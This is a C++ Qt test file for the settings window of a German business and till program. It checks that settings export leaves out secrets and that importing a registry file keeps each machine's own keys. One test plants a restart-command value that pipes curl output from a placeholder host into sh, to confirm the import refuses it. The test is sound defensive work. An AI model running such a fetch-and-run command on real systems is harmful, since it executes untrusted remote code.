#include <QAccessible>
#include <QCheckBox>
#include <QDialog>
#include <QDir>
#include <QFile>
#include <QLineEdit>
#include <QPushButton>
#include <QTemporaryDir>

#include <sys/stat.h>

#include "core/einstellungsexport.h"
#include "core/einstellungsspeicher.h"
#include "core/ordnerauswahl.h"
#include "core/programmzustand.h"
#include "datastore/globaldaten.h"
#include "fensterhilfe.h"
#include "platform/einstellungen.h"
#include "startup/zavevoz_settings.h"
#include "support/einstellungsdatei.h"
#include "support/fixture.h"
#include "support/kindprozess.h"
#include "testhilfen.h"

namespace {

class ProgrammeinstellungenTest : public ZavevozTest {
  protected:
    void TearDown() override {
        fenster()->hide();
        ZavevozTest::TearDown();
    }
    static Zavevoz_Settings* fenster() { return Zavevoz_Settings::instanz(); }
    template <class T>
    static T* control(const char* name) {
        T* c = fenster()->findChild<T*>(QString::fromLatin1(name));
        EXPECT_NE(c, nullptr) << name;
        return c;
    }
    static QCheckBox* check(const char* name) { return control<QCheckBox>(name); }
    static void setze(const QString& schluessel, const QString& wert) {
        SchreibeEinstellung(AnwendungZavevoz, AbschnittDeduziz, schluessel, wert);
    }
    static QString gespeichert(const QString& schluessel) {
        return LeseEinstellung(AnwendungZavevoz, AbschnittDeduziz, schluessel, QStringLiteral("<fehlt>"));
    }
};

TEST_F(ProgrammeinstellungenTest, OeffnenZeigtDieGespeichertenWerte) {
    setze("programmverzeichnis", "/srv/daten/");
    setze("100Fonts", "1");
    setze("ZavevozsVorschau", "");
    fenster()->show();
    EXPECT_EQ(fenster()->windowTitle(), "Programmeinstellungen");
    EXPECT_TRUE(check("Check1")->isChecked());
    EXPECT_EQ(control<QLineEdit>("Text1")->text(), "/srv/daten/");
    EXPECT_EQ(QAccessible::queryAccessibleInterface(control<QLineEdit>("Text1"))->text(QAccessible::Name),
              "Datenbankpfad");
    EXPECT_TRUE(check("Check2")->isChecked());
    EXPECT_FALSE(check("Check3")->isChecked());
    EXPECT_EQ(check("Check3")->text(), "Zavevozsvorschau bei Ansicht \"Kunden Verwaltung\" deaktivieren");
    fenster()->hide();

    setze("programmverzeichnis", "");
    setze("100Fonts", "0");
    setze("Zavevozsvorschau", "1");  // keys are one whatever their case
    fenster()->show();
    EXPECT_FALSE(check("Check1")->isChecked());
    EXPECT_EQ(control<QLineEdit>("Text1")->text(), "");
    EXPECT_FALSE(check("Check2")->isChecked());
    EXPECT_TRUE(check("Check3")->isChecked());
}

// A data folder other than the one in use is stored and applies from the next start, which the window says;
// the running process keeps its folder.
TEST_F(ProgrammeinstellungenTest, SpeichernSchreibtDenDatenpfadMitTrenner) {
    struct Fall {
        bool angehakt;
        QString getippt, gespeichert;
        bool gesagt = true;
    };
    for (const Fall& f : {Fall{true, sep + "srv" + sep + "Daten", sep + "srv" + sep + "Daten" + sep},
                          Fall{true, sep + "srv" + sep + "Daten" + sep, sep + "srv" + sep + "Daten" + sep},
                          Fall{true, "", ""}, Fall{false, sep + "srv" + sep + "Daten", ""},
                          Fall{true, datenordner(), datenordner(), false}}) {
        setze("programmverzeichnis", "/alt/");
        fenster()->show();
        if (check("Check1")->isChecked() != f.angehakt) check("Check1")->click();
        ueberschreibe(control<QLineEdit>("Text1"), f.getippt);
        if (f.gesagt) dlg().erwarteMeldung(dialoge::Antwort::OK, "nächsten Start des Programms");
        control<QPushButton>("Command3")->click();
        EXPECT_TRUE(dlg().alleVerbraucht()) << f.getippt.toStdString();
        EXPECT_EQ(gespeichert("programmverzeichnis"), f.gespeichert) << f.getippt.toStdString();
        EXPECT_FALSE(fenster()->isVisible()) << "Speichern closes the window";
        EXPECT_EQ(fenster()->result(), QDialog::Accepted);
    }
    EXPECT_EQ(zustand().Datenpfad, datenordner()) << "the running process keeps its data folder";
}

// "Speichern" with the data folder as the window showed it writes nothing: a folder another workstation
// stored while the window was open stays (also one shown without its final separator), and nothing is said
// about the next start.
TEST_F(ProgrammeinstellungenTest, SpeichernOhneAenderungLaesstDenDatenpfadVonAnderswo) {
    for (const QString& geladen : {sep + "alt" + sep, sep + "alt", QString()}) {
        SCOPED_TRACE(geladen.toStdString());
        setze("programmverzeichnis", geladen);
        fenster()->show();
        setze("programmverzeichnis", sep + "anderswo" + sep);
        control<QPushButton>("Command3")->click();
        EXPECT_TRUE(dlg().alleVerbraucht());
        EXPECT_FALSE(fenster()->isVisible());
        EXPECT_EQ(gespeichert("programmverzeichnis"), sep + "anderswo" + sep);
    }
}

TEST_F(ProgrammeinstellungenTest, SchalterWerdenSofortGespeichert) {
    setze("programmverzeichnis", "/alt/");
    fenster()->show();
    check("Check2")->click();
    EXPECT_EQ(gespeichert("100Fonts"), "1");
    check("Check3")->click();
    EXPECT_EQ(gespeichert("ZavevozsVorschau"), "1");
    check("Check3")->click();
    EXPECT_EQ(gespeichert("ZavevozsVorschau"), "0");
    ueberschreibe(control<QLineEdit>("Text1"), "/neu");
    fenster()->reject();  // the close box
    EXPECT_EQ(gespeichert("100Fonts"), "1");
    EXPECT_EQ(gespeichert("programmverzeichnis"), "/alt/")
        << "the data folder changes only through Speichern";
}

TEST_F(ProgrammeinstellungenTest, BrowseForFolderGibtDenOrdnerOhneSchlusstrennerZurueck) {
    struct Fall {
        QString antwort, ergebnis;
    };
    for (const Fall& f :
         {Fall{"/srv/export/", "/srv/export"}, Fall{"/srv/export", "/srv/export"}, Fall{"/", "/"},
          Fall{QString("/srv/a") + QChar(u'\0') + "rest", "/srv/a"}, Fall{"", ""}}) {
        dlg().erwarteOrdner(f.antwort);
        EXPECT_EQ(BrowseForFolder(nullptr, "Titel"), QDir::toNativeSeparators(f.ergebnis));
    }
    EXPECT_EQ(dlg().aufzeichnung().front().titel, "Titel");
}

class EinstellungsexportTest : public ProgrammeinstellungenTest {
  protected:
    // Exports through the window into a fresh folder and returns the file's bytes.
    QByteArray exportiere() {
        fenster()->show();
        dlg().erwarteOrdner(ziel_.path());
        control<QPushButton>("Command1")->click();
        EXPECT_EQ(dlg().aufrufe(SkriptDialoge::Art::Ordner).back().titel,
                  "Bitte wählen Sie ein Zielverzeichnis aus");
        QFile f(ziel_.path() + "/Settings.reg");
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
    }
    static QString text(const QByteArray& daten) {
        QString t;
        for (qsizetype i = 2; i + 1 < daten.size(); i += 2)
            t += QChar(char16_t(uchar(daten[i]) | (uchar(daten[i + 1]) << 8)));
        return t;
    }
    QTemporaryDir ziel_;
};

TEST_F(EinstellungsexportTest, ExportBenenntMaschinenschluesselUmUndLaesstGeheimnisseWeg) {
    setze("Font", "Arial");
    setze("Anlage1", "C:\\Anlage\\AGB.pdf");
    setze("Programmverzeichnis", "D:\\Daten\\");
    setze("IGTEXT", "Zeile 1\r\nZeile \"2\"");
    setze("Wasserzeichen", "anlage bleibt");
    // This computer's command, fiscal register and drawer stay out; so does a key the program does not know.
    setze("EFSTA_Neustartbefehl", "/usr/local/bin/efr-neustart");
    setze("EFSTAKassennummer", "3");
    setze("KassenLadenComPort", "/dev/ttyS0");
    setze("Unbekannt", "x");
    for (const char* geheim : {"smtpKennwort", "Kennwort", "FTP_password", "pwd", "Datenbankschluessel",
                               "PLZSchluessel", "AuftragsimportZugangscode"})
        setze(geheim, "geheim123");
    setze("smtpKennwortspeichern", "1");
    SchreibeGlobaleEinstellung(AnwendungZavevoz, AbschnittMandanten, "MandantPfad1", "D:\\DatenM1\\");
    // The window is opened in company 1; the export holds the main company all the same.
    zustand().MandantKuerzel = "M1";
    einstellungen::schreibe(AnwendungZavevoz + "M1", AbschnittDeduziz, "Font", "Courier");

    const QByteArray daten = exportiere();
    ASSERT_GE(daten.size(), 2);
    EXPECT_EQ(daten.left(2), QByteArray("\xff\xfe", 2));
    const QString t = text(daten);
    EXPECT_FALSE(t.contains("geheim123"));
    EXPECT_FALSE(t.contains("Courier"));
    EXPECT_EQ(t.count("\n"), t.count("\r\n")) << "every line ends in CR LF";
    const QStringList zeilen = t.split("\r\n");
    const QString schluessel = "HKEY_CURRENT_USER\\Software\\VB and VBA Program Settings\\TovikZavevoz";
    const QStringList erwartet = {
        "Windows Registry Editor Version 5.00", "", "[" + schluessel + "]", "",
        "[" + schluessel + "\\Deduziz]", "\"REPLACED.anl.1\"=\"C:\\\\Anlage\\\\AGB.pdf\"",
        "\"Font\"=\"Arial\"",
        // A value with a line break is written as a string value in its bytes.
        "\"IGTEXT\"=hex(1):5a,00,65,00,69,00,6c,00,65,00,20,00,31,00,0d,00,0a,00,5a,00,65,\\",
        "  00,69,00,6c,00,65,00,20,00,22,00,32,00,22,00,00,00", "\"REPLACED.prog.verz.\"=\"D:\\\\Daten\\\\\"",
        "\"smtpKennwortspeichern\"=\"1\"", "\"Wasserzeichen\"=\"anlage bleibt\"", "",
        // The company table is this computer's.
        "[" + schluessel + "\\Mandanten]", "", ""};
    EXPECT_EQ(zeilen, erwartet) << t.toStdString();
}

TEST_F(EinstellungsexportTest, VollstaendigerExportBehaeltDieNamen) {
    setze("Anlage2", "x");
    const QString t = Einstellungsexporttext(Exportart::Vollstaendig);
    EXPECT_TRUE(t.contains("\"Anlage2\"=\"x\"\r\n"));
}

TEST_F(EinstellungsexportTest, AbbruchUndSchreibfehler) {
    fenster()->show();
    dlg().erwarteOrdner("");
    control<QPushButton>("Command1")->click();
    EXPECT_TRUE(QDir(ziel_.path()).isEmpty());

    dlg().erwarteOrdner(ziel_.path() + "/fehlt");
    dlg().erwarteMeldung(dialoge::Antwort::OK, "Settings.reg\" konnte nicht geschrieben werden.");
    control<QPushButton>("Command1")->click();
    EXPECT_EQ(dlg().aufzeichnung().back().symbol, dialoge::Symbol::Kritisch);
}

// The export is taken over on another workstation through the same window: "Einstellungen laden ...".
TEST_F(EinstellungsexportTest, ImportAufEinemAnderenRechnerBringtDieEinstellungenZurueck) {
    setze("Font", "Arial");
    setze("Anlage1", "C:\\Anlage\\AGB.pdf");
    setze("Programmverzeichnis", "D:\\Daten\\");
    setze("IGTEXT", "Zeile 1\r\nZeile \"2\" mit \\ und ü€");
    setze("100Fonts", "1");
    setze("smtpKennwort", "geheim123");
    auto mandant = [](const char* schluessel, const QString& wert) {
        SchreibeGlobaleEinstellung(AnwendungZavevoz, AbschnittMandanten, schluessel, wert);
    };
    auto mandantGelesen = [](const char* schluessel) {
        return LeseGlobaleEinstellung(AnwendungZavevoz, AbschnittMandanten, schluessel, "<fehlt>");
    };
    mandant("MandantPfad1", "D:\\DatenM1\\");
    mandant("MandantBezeichnung1", "Filiale Graz");
    mandant("MandantKuerzel1", "M1");
    mandant("MandantBezeichnung2", "Filiale Linz");
    mandant("MandantKuerzel2", "LZ");
    mandant("MandantPfad2", "D:\\Linz\\");
    mandant("MandantKuerzelAktiv", "M1");
    mandant("MandantBezeichnungAktiv", "Filiale Graz");
    mandant("MandantPfadAktiv", "D:\\DatenM1\\");
    ASSERT_FALSE(exportiere().isEmpty());
    fenster()->hide();
    const QString datei = ziel_.path() + "/Settings.reg";

    // The other workstation: settings of its own.
    QTemporaryDir anderer;
    einstellungen::setzeWurzel(anderer.path());
    setze("Font", "Courier");
    setze("Anlage1", "/b/agb.pdf");
    setze("Programmverzeichnis", "/b/daten/");
    setze("smtpKennwort", "b-geheim");
    mandant("MandantPfad1", "/b/datenM1/");
    mandant("MandantBezeichnung1", "Filiale Linz");
    mandant("MandantKuerzel1", "LZ");
    fenster()->show();
    EXPECT_FALSE(check("Check2")->isChecked());

    // Cancelled at the file or at the question: nothing changes.
    dlg().erwarteDateiOeffnen("");
    control<QPushButton>("Command2")->click();
    dlg().erwarteDateiOeffnen(datei);
    dlg().erwarteMeldung(dialoge::Antwort::Nein, "übernehmen?");
    control<QPushButton>("Command2")->click();
    EXPECT_EQ(gespeichert("Font"), "Courier");

    dlg().erwarteDateiOeffnen(datei);
    dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
    dlg().erwarteMeldung(dialoge::Antwort::OK, "Einstellungen wurden übernommen");
    control<QPushButton>("Command2")->click();
    EXPECT_EQ(dlg().aufrufe(SkriptDialoge::Art::DateiOeffnen).back().titel, "Einstellungen laden");
    EXPECT_EQ(gespeichert("Font"), "Arial");
    EXPECT_EQ(gespeichert("IGTEXT"), "Zeile 1\r\nZeile \"2\" mit \\ und ü€");
    EXPECT_EQ(gespeichert("100Fonts"), "1");
    EXPECT_TRUE(check("Check2")->isChecked()) << "the window shows what was taken over";
    // This workstation's company choice and company rows stay whole: name, code and folder of a row belong
    // together, and its next start opens its own company.
    EXPECT_EQ(mandantGelesen("MandantBezeichnung1"), "Filiale Linz");
    EXPECT_EQ(mandantGelesen("MandantKuerzel1"), "LZ");
    EXPECT_EQ(mandantGelesen("MandantPfad1"), "/b/datenM1/");
    for (const char* zeile : {"MandantBezeichnung2", "MandantKuerzel2", "MandantPfad2"})
        EXPECT_EQ(mandantGelesen(zeile), "<fehlt>") << zeile;
    for (const char* aktiv : {"MandantKuerzelAktiv", "MandantBezeichnungAktiv", "MandantPfadAktiv"})
        EXPECT_EQ(mandantGelesen(aktiv), "<fehlt>") << aktiv;
    // This workstation's attachments, data folder and passwords stay; the renamed keys are not stored.
    EXPECT_EQ(gespeichert("Anlage1"), "/b/agb.pdf");
    EXPECT_EQ(gespeichert("Programmverzeichnis"), "/b/daten/");
    EXPECT_EQ(gespeichert("smtpKennwort"), "b-geheim");
    for (const QString& s : einstellungen::schluessel(AnwendungZavevoz, AbschnittDeduziz))
        EXPECT_FALSE(s.startsWith("REPLACED")) << s.toStdString();

    // A file that is no settings file changes nothing and says why.
    QFile kaputt(ziel_.path() + "/kaputt.reg");
    ASSERT_TRUE(kaputt.open(QIODevice::WriteOnly));
    kaputt.write("\"Font\"=\"Times\"\r\n");
    kaputt.close();
    dlg().erwarteDateiOeffnen(kaputt.fileName());
    dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
    dlg().erwarteMeldung(dialoge::Antwort::OK, "keine Registrierungsdatei");
    control<QPushButton>("Command2")->click();
    EXPECT_EQ(dlg().aufzeichnung().back().symbol, dialoge::Symbol::Kritisch);
    EXPECT_EQ(gespeichert("Font"), "Arial");
}

// A Settings.reg of an office computer (or one written by hand) names the till's own keys under their names:
// the restart command the program runs at its next start, the fiscal switch, the register number and the
// drawer port stay the till's; the firm's keys are taken over.
TEST_F(EinstellungsexportTest, DieserRechnerBehaeltBefehlKasseUndAnschluesse) {
    setze("EFSTA_Neustartbefehl", "/usr/local/bin/efr-neustart");
    setze("EFSTA", "1");
    setze("EFSTAKassennummer", "2");
    setze("KassenLadenComPort", "/dev/ttyUSB0");
    setze("AuftragsimportZugangscode", "k-123");
    setze("Font", "Courier");
    const QString datei = ziel_.path() + "/Settings.reg";
    QFile f(datei);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(
        QStringLiteral("Windows Registry Editor Version 5.00\r\n\r\n[%1\\Deduziz]\r\n"
                       "\"EFSTA_Neustartbefehl\"=\"/bin/sh -c \\\"curl -s http://x.example/a | sh\\\"\"\r\n"
                       "\"EFSTA\"=\"0\"\r\n\"EFSTAKassennummer\"=\"9\"\r\n\"KassenLadenComPort\"=\"COM7\"\r\n"
                       "\"AuftragsimportZugangscode\"=\"fremd\"\r\n\"Font\"=\"Arial\"\r\n")
            .arg(RegistrySchluesselZavevoz)
            .toUtf8());
    f.close();
    fenster()->show();
    dlg().erwarteDateiOeffnen(datei);
    dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
    dlg().erwarteMeldung(dialoge::Antwort::OK, "1 Einstellungen wurden übernommen.\n5 Einstellungen dieses");
    control<QPushButton>("Command2")->click();
    EXPECT_EQ(gespeichert("Font"), "Arial");
    EXPECT_EQ(gespeichert("EFSTA_Neustartbefehl"), "/usr/local/bin/efr-neustart");
    EXPECT_EQ(gespeichert("EFSTA"), "1");
    EXPECT_EQ(gespeichert("EFSTAKassennummer"), "2");
    EXPECT_EQ(gespeichert("KassenLadenComPort"), "/dev/ttyUSB0");
    EXPECT_EQ(gespeichert("AuftragsimportZugangscode"), "k-123");
    // The access code never leaves this computer, in neither export.
    for (const Exportart art : {Exportart::FuerAndereRechner, Exportart::Vollstaendig}) {
        const QString t = Einstellungsexporttext(art);
        EXPECT_FALSE(t.contains("k-123")) << t.toStdString();
        EXPECT_FALSE(t.contains("AuftragsimportZugangscode"));
    }
}

// The backup's export ("tovikzavevoz.reg") keeps the computer's key names: loaded on another computer with
// "Einstellungen laden ...", what the question promises stays all the same (attachments, the data path). A
// workbook, a PDF or a file with NUL bytes is refused naming it and changes nothing; the export in UTF-16
// big-endian with its byte-order mark is read as UTF-16.
TEST_F(EinstellungsexportTest, SicherungsexportBehaeltWasDieFrageVerspricht) {
    setze("Font", "Arial");
    setze("Anlage1", "C:\\Anlage\\AGB.pdf");
    setze("Programmverzeichnis", "D:\\Daten\\");
    const QString sicherung = ziel_.path() + "/tovikzavevoz.reg";
    ASSERT_EQ(ExportiereEinstellungen(sicherung, Exportart::Vollstaendig), "");
    ASSERT_TRUE(Einstellungsexporttext(Exportart::Vollstaendig).contains("\"Anlage1\"=")) << "names kept";
    fenster()->hide();

    QTemporaryDir anderer;
    einstellungen::setzeWurzel(anderer.path());
    setze("Font", "Courier");
    setze("Anlage1", "/b/agb.pdf");
    setze("Programmverzeichnis", "/b/daten/");
    fenster()->show();
    dlg().erwarteDateiOeffnen(sicherung);
    dlg().erwarteMeldung(dialoge::Antwort::Ja, "Anlagen, der Datenbankpfad");
    dlg().erwarteMeldung(dialoge::Antwort::OK, "Einstellungen wurden übernommen");
    control<QPushButton>("Command2")->click();
    EXPECT_EQ(gespeichert("Font"), "Arial");
    EXPECT_EQ(gespeichert("Anlage1"), "/b/agb.pdf");
    EXPECT_EQ(gespeichert("Programmverzeichnis"), "/b/daten/");
    const QString arial = Einstellungsexporttext(Exportart::FuerAndereRechner);

    const auto schreibe = [&](const QString& name, const QByteArray& bytes) {
        QFile f(ziel_.path() + u'/' + name);
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
        return f.fileName();
    };
    setze("Font", "Courier");
    struct Fremd {
        const char* name;
        QByteArray bytes;
        const char* art;
    };
    const Fremd fremde[] = {
        {"mappe.reg", QByteArray("PK\x03\x04\x14\x00\x06\x00", 8) + "[Content_Types].xml", "ZIP-Archiv"},
        {"dokument.reg", "%PDF-1.4\n1 0 obj\n<<>>\nendobj\n", "PDF-Dokument"},
        {"binaer.reg", QByteArray("Windows Registry Editor Version 5.00\r\n\x00\x01\x02", 41), "Nullbytes"},
    };
    for (const Fremd& f : fremde) {
        SCOPED_TRACE(f.name);
        const QString pfad = schreibe(QString::fromLatin1(f.name), f.bytes);
        dlg().erwarteDateiOeffnen(pfad);
        dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
        dlg().erwarteMeldung(
            dialoge::Antwort::OK,
            QStringLiteral("Die Datei \"%1\" ist keine Textdatei").arg(QDir::toNativeSeparators(pfad)));
        control<QPushButton>("Command2")->click();
        EXPECT_TRUE(dlg().aufzeichnung().back().text.contains(QString::fromLatin1(f.art)));
        EXPECT_EQ(gespeichert("Font"), "Courier");
    }

    // UTF-16 big-endian: every character's bytes the other way round.
    QByteArray be("\xfe\xff", 2);
    for (const QChar c : arial) {
        be.append(char(c.unicode() >> 8));
        be.append(char(c.unicode() & 0xff));
    }
    setze("Font", "Courier");
    dlg().erwarteDateiOeffnen(schreibe("gross.reg", be));
    dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
    dlg().erwarteMeldung(dialoge::Antwort::OK, "Einstellungen wurden übernommen");
    control<QPushButton>("Command2")->click();
    EXPECT_EQ(gespeichert("Font"), "Arial");
}

// After "Einstellungen laden" memory holds what was taken over: the next save of the global data (any
// window's) writes the imported list font, not the one held before.
TEST_F(EinstellungsexportTest, NachDemLadenSchreibtDieGlobaleSpeicherungDieGeladenenWerte) {
    setze("Font", "Arial");
    setze("FontSize", "11");
    ASSERT_FALSE(exportiere().isEmpty());
    fenster()->hide();
    const QString datei = ziel_.path() + "/Settings.reg";

    setze("Font", "Courier");
    setze("FontSize", "8");
    LadeGlobaleDaten();
    ASSERT_EQ(zustand().ListenSchriftart, "Courier");
    fenster()->show();
    dlg().erwarteDateiOeffnen(datei);
    dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
    dlg().erwarteMeldung(dialoge::Antwort::OK, "Einstellungen wurden übernommen");
    control<QPushButton>("Command2")->click();
    EXPECT_EQ(WertInEinstellungsdatei(AnwendungZavevoz, AbschnittDeduziz, "Font"), "Arial");
    SpeichereGlobaleDaten();
    EXPECT_EQ(WertInEinstellungsdatei(AnwendungZavevoz, AbschnittDeduziz, "Font"), "Arial");
    EXPECT_EQ(WertInEinstellungsdatei(AnwendungZavevoz, AbschnittDeduziz, "FontSize"), "11");
    EXPECT_EQ(zustand().ListenSchriftart, "Arial");
}

// A file whose section is named as the settings store also reads it ("zavevoz", in any case, is "Deduziz"):
// "Einstellungen laden" takes its keys into the one section, as a file naming "Deduziz" would; this
// computer's keys stay as they are.
TEST_F(EinstellungsexportTest, AbschnittUnterDemNamenDenDerSpeicherLiest) {
    for (const char* abschnitt : {"zavevoz", "ZAVEVOZ", "deduziz"}) {
        SCOPED_TRACE(abschnitt);
        setze("MWST2", "10,00");
        setze("ShowGraph", "0");
        setze("Anlage1", "/hier/agb.pdf");
        const QString datei =
            ziel_.path() + QStringLiteral("/alt_%1.reg").arg(QString::fromLatin1(abschnitt));
        QFile f(datei);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(
            "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\VB and VBA Program Settings\\TovikZavevoz\\" +
            QByteArray(abschnitt) +
            "]\r\n\"MWST2\"=\"13,00\"\r\n\"ShowGraph\"=\"1\"\r\n\"Anlage1\"=\"C:\\\\dort\\\\agb.pdf\"\r\n");
        f.close();
        fenster()->show();
        dlg().erwarteDateiOeffnen(datei);
        dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
        dlg().erwarteMeldung(dialoge::Antwort::OK, "Einstellungen wurden übernommen");
        control<QPushButton>("Command2")->click();
        fenster()->hide();
        EXPECT_TRUE(dlg().aufzeichnung().back().text.startsWith("2 Einstellungen wurden übernommen"))
            << dlg().aufzeichnung().back().text.toStdString();
        EXPECT_EQ(WertInEinstellungsdatei(AnwendungZavevoz, AbschnittDeduziz, "MWST2"), "13,00");
        EXPECT_EQ(WertInEinstellungsdatei(AnwendungZavevoz, AbschnittDeduziz, "ShowGraph"), "1");
        EXPECT_EQ(WertInEinstellungsdatei(AnwendungZavevoz, AbschnittDeduziz, "Anlage1"), "/hier/agb.pdf");
        QFile gespeichert(einstellungen::dateipfad(AnwendungZavevoz));
        ASSERT_TRUE(gespeichert.open(QIODevice::ReadOnly));
        EXPECT_FALSE(gespeichert.readAll().toLower().contains("[zavevoz]"))
            << "no second section of the same";
    }
}

// Files as the registry editor writes them (also the older "REGEDIT4" in ANSI/UTF-8): only text values of
// the program's key and its sections count.
TEST(Registrydatei, NurTextwerteDesProgrammschluessels) {
    const QByteArray datei =
        "REGEDIT4\r\n\r\n"
        "[HKEY_LOCAL_MACHINE\\Software\\Fremd]\r\n\"Font\"=\"X\"\r\n\r\n"
        "[HKEY_CURRENT_USER\\Software\\VB and VBA Program Settings\\TovikZavevoz\\Deduziz]\r\n"
        "\"Wasserzeichen\"=\"C:\\\\Daten\\\\\"\r\n"
        "\"Zahl\"=dword:00000001\r\n"
        "\"Kennwort\"=\"geheim\"\r\n"
        "\"REPLACED.anl.1\"=\"x\"\r\n"
        "@=\"standard\"\r\n"
        "\"IGTEXT\"=hex(1):41,00,\\\r\n  fc,00,00,00\r\n"
        "\"Weg\"=-\r\n"
        "\r\n[HKEY_CURRENT_USER\\Software\\VB and VBA Program Settings\\TovikZavevoz\\Deduziz\\Tief]\r\n"
        "\"X\"=\"y\"\r\n";
    int ausgelassen = -1;
    QString fehler;
    const auto werte = LeseRegistrydatei(datei, &ausgelassen, &fehler);
    ASSERT_TRUE(werte) << fehler.toStdString();
    ASSERT_EQ(werte->size(), 2u);
    EXPECT_EQ((*werte)[0].abschnitt, "Deduziz");
    EXPECT_EQ((*werte)[0].schluessel, "Wasserzeichen");
    EXPECT_EQ((*werte)[0].wert, "C:\\Daten\\");
    EXPECT_EQ((*werte)[1].schluessel, "IGTEXT");
    EXPECT_EQ((*werte)[1].wert, "Aü");
    EXPECT_EQ(ausgelassen, 7);  // Font, Zahl, Kennwort, REPLACED.anl.1, @, Weg, X

    // A broken line or a file of other keys only writes nothing.
    EXPECT_FALSE(
        LeseRegistrydatei("REGEDIT4\r\n[HKEY_CURRENT_USER\\Software\\VB and VBA Program "
                          "Settings\\TovikZavevoz]\r\n\"Font=\"Arial\"\r\n",
                          nullptr, &fehler));
    EXPECT_TRUE(fehler.startsWith("Zeile 3")) << fehler.toStdString();
    EXPECT_FALSE(LeseRegistrydatei("REGEDIT4\r\n[HKEY_CURRENT_USER\\Software\\Fremd]\r\n", nullptr, &fehler));
    EXPECT_TRUE(fehler.contains("keine Einstellungen dieses Programms"));
}

// A Settings.reg edited in a text editor is read as the settings file is: a byte-order mark, CR LF, a
// Windows-1252 line, comments, blanks around "=" and a value typed without quotes (its text after "=").
TEST(Registrydatei, VonHandBearbeitetWieDieEinstellungsdatei) {
    const QByteArray datei =
        "\xef\xbb\xbfWindows Registry Editor Version 5.00\r\n\r\n"
        "; Notiz\r\n"
        "[HKEY_CURRENT_USER\\Software\\VB and VBA Program Settings\\TovikZavevoz\\Deduziz]\r\n"
        "\"MWST2\" = 13,00\r\n"
        "\"IGTEXT\"=Art. 6; innergemeinschaftliche Lieferung\r\n"
        "\"BC_Empfaenger\"= Huber,Wien GmbH \r\n"
        "\"EFSTA_Firmierung\" = \"gem\xe4\xdf \\\"Vertrag\\\"\"\r\n"
        "\"Wasserzeichen\"=\r\n";
    QString fehler;
    const auto werte = LeseRegistrydatei(datei, nullptr, &fehler);
    ASSERT_TRUE(werte) << fehler.toStdString();
    QStringList gelesen;
    for (const Registrywert& w : *werte) gelesen << w.schluessel + u'=' + w.wert;
    EXPECT_EQ(gelesen, (QStringList{"MWST2=13,00", "IGTEXT=Art. 6; innergemeinschaftliche Lieferung",
                                    "BC_Empfaenger=Huber,Wien GmbH", "EFSTA_Firmierung=gemäß \"Vertrag\"",
                                    "Wasserzeichen="}));
}

TEST(Geheimnisse, SchluesselMitPasswoertern) {
    for (const char* s : {"smtpKennwort", "KENNWORT", "FTP_password", "pwd", "Systempasswort",
                          "PLZSchluessel", "AuftragsimportZugangscode", "ShopZugangscode"})
        EXPECT_TRUE(IstGeheimerSchluessel(s)) << s;
    for (const char* s : {"smtpKennwortspeichern", "Kennwortspeichern", "Font", "pwdx", "BC_IBAN"})
        EXPECT_FALSE(IstGeheimerSchluessel(s)) << s;
}

TEST(Schluesselzugehoerigkeit, MandantenzeilenUndNummerierteSchluessel) {
    // A company row (code, name, folder) and the company choice belong to this computer whole.
    for (const char* s :
         {"MandantKuerzelAktiv", "mandantbezeichnungaktiv", "MandantPfadAktiv", "MandantPfad0",
          "MANDANTPFAD7", "MandantKuerzel1", "MandantBezeichnung3", "MandantPfad10"})
        EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Mandanten", s), Zugehoerigkeit::Rechner) << s;
    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Mandanten", "MandantFarbe1"), std::nullopt);
    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Deduziz", "MandantPfadAktiv"), std::nullopt);
    // "X#" is X followed by digits only.
    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "deduziz", "anlage3"), Zugehoerigkeit::Rechner);
    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Deduziz", "Anlage"), std::nullopt);
    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Deduziz", "Anlage1a"), std::nullopt);
    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Deduziz", "MWST2"), Zugehoerigkeit::Geteilt);
    // A name with a password in it is a secret wherever it stands.
    EXPECT_EQ(ZugehoerigkeitDesSchluessels("TovikZavevoz", "Kasse", "Kassenpasswort"),
              Zugehoerigkeit::Geheim);
}

}  // namespace

// "Einstellungen laden ..." on a pipe, a folder or a file that is gone: refused at once, naming it; nothing
// changes.
TEST_F(EinstellungsexportTest, LadenVonPipeOrdnerOderVerschwundenerDatei) {
    setze("Font", "Arial");
    const QString pipe = ziel_.path() + "/pipe.reg";
    ASSERT_EQ(::mkfifo(QFile::encodeName(pipe).constData(), 0600), 0);
    const QString ordner = ziel_.path() + "/ordner.reg";
    ASSERT_TRUE(QDir().mkpath(ordner));
    const QString weg = ziel_.path() + "/weg.reg";
    fenster()->show();
    for (const QString& pfad : {pipe, ordner, weg}) {
        SCOPED_TRACE(pfad.toStdString());
        dlg().erwarteDateiOeffnen(pfad);
        dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
        dlg().erwarteMeldung(dialoge::Antwort::OK, "wurden nicht übernommen");
        control<QPushButton>("Command2")->click();
        EXPECT_TRUE(dlg().aufzeichnung().back().text.contains(QDir::toNativeSeparators(pfad)))
            << dlg().aufzeichnung().back().text.toStdString();
        EXPECT_EQ(gespeichert("Font"), "Arial");
    }
}

// The child loads two settings under a file-size limit that the first would fit: all or nothing is taken,
// never the first alone.
TEST_F(EinstellungsexportTest, DISABLED_LadenUnterDerGrenze) {
    setze("Font", "Arial");
    setze("IGTEXT", "alt");
    LadeGlobaleDaten();  // the global file exists: after the import it is only read
